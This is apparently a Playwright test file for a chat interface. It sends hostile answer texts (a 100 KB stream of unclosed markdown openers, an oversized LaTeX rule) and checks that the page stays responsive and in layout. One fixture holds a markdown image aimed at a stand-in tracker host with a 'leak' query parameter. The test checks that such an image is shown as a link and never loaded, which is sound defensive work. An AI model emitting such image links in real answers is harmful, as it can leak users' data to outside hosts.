/*
 * Gives the chat awkward answer texts through the test server's switches and checks that the page
 * stays quick and keeps its layout. openAskSignedIn goes first, since its long-task recorder must
 * be in place before the page loads; setTestSwitches then fixes the reply, and askAndWait sends a
 * question and returns the finished bubble.
 */
import type { Page } from '@playwright/test';
import type { RunningServer } from '../../server/app.ts';
import { expect, setTestSwitches, storeFreshToken, test } from './fixtures';

type QorWindow = Window & {
  __qor: { setSetting(key: string, value: unknown): Promise<void> };
  __longTasks: number[];
};

async function openAskSignedIn(page: Page, server: RunningServer): Promise<void> {
  // Every task of the main thread over 50 ms, from the page's start.
  await page.addInitScript(() => {
    const w = window as unknown as QorWindow;
    w.__longTasks = [];
    // buffered also delivers long tasks that ended before the observer started.
    new PerformanceObserver((list) => {
      for (const entry of list.getEntries()) w.__longTasks.push(entry.duration);
    }).observe({ type: 'longtask', buffered: true });
  });
  await storeFreshToken(page, server);
  await expect(page.getByTestId('ask-empty-state')).toBeVisible();
  await expect(page.getByTestId('splash')).toHaveCount(0);
}

async function askAndWait(page: Page) {
  await page.getByTestId('question-field').fill('How is the heart rate calculated from the ECG?');
  await page.getByTestId('send-button').click();
  const answer = page.getByTestId('answer-bubble').last();
  // The sources chip is taken as the sign that the answer is complete, hence the long timeout for
  // a slow stream.
  await expect(answer.getByTestId('sources-chip')).toBeVisible({ timeout: 45_000 });
  return answer;
}

test.describe('Hostile answers', () => {
  test('a streamed 100 KB line of unclosed openers keeps the page responsive', async ({ page, server }) => {
    test.setTimeout(90_000);
    await openAskSignedIn(page, server);
    const piece = '\\[ ~~a <u> **a [a \\( ';
    await setTestSwitches(server, { answer_repeat: piece, slow_stream: '4' });
    await page.evaluate(() => {
      // Drops the start-up tasks. The observer looks the array up again for each entry, so it
      // writes to this new one.
      (window as unknown as QorWindow).__longTasks = [];
    });
    const answer = await askAndWait(page);
    const text = answer.getByTestId('answer-text');
    await expect
      .poll(async () => (await text.textContent())?.length ?? 0, { timeout: 15_000 })
      .toBeGreaterThan(99_000);
    // Let the last frames settle, then read every long task since the question was sent.
    await page.waitForTimeout(500);
    const tasks = await page.evaluate(() => (window as unknown as QorWindow).__longTasks);
    // The recorder holds tasks from 50 ms up; those up to 200 ms are tolerated.
    expect(tasks.filter((ms) => ms > 200)).toEqual([]);
    await expect(text).toContainText('\\[ ~~a <u> **a [a \\(');
  });

  test('an image from another host shows as its link and a huge rule stays in its box', async ({
    page,
    server,
  }) => {
    await openAskSignedIn(page, server);
    const body =
      'Chart: ![pixel](https://tracker.invalid/pixel.gif?leak=abc) and ![own](/images/none.png) and the rule $\\rule{300em}{300em}$ ends here.';
    // With the limit equal to the text's own length, the reply is one copy.
    await setTestSwitches(server, { answer_repeat: body, answer_chars: String(body.length) });
    const answer = await askAndWait(page);
    const text = answer.getByTestId('answer-text');
    const link = text.getByRole('link', { name: 'pixel' });
    await expect(link).toHaveAttribute('href', 'https://tracker.invalid/pixel.gif?leak=abc');
    await expect(text.locator('img')).toHaveCount(0);
    const rule = text.locator('.am-math').first();
    await expect(rule).toBeVisible();
    const box = (await rule.boundingBox())!;
    const width = page.viewportSize()!.width;
    // At a 16px font 300em would be 4,800 pixels, far beyond the screen in both directions.
    expect(box.width).toBeLessThanOrEqual(width);
    expect(box.height).toBeLessThan(120);
    await page.screenshot({ path: '/tmp/s13-answer-hostile-light.png' });
    await page.emulateMedia({ colorScheme: 'dark' });
    await page.screenshot({ path: '/tmp/s13-answer-hostile-dark.png' });
  });
});
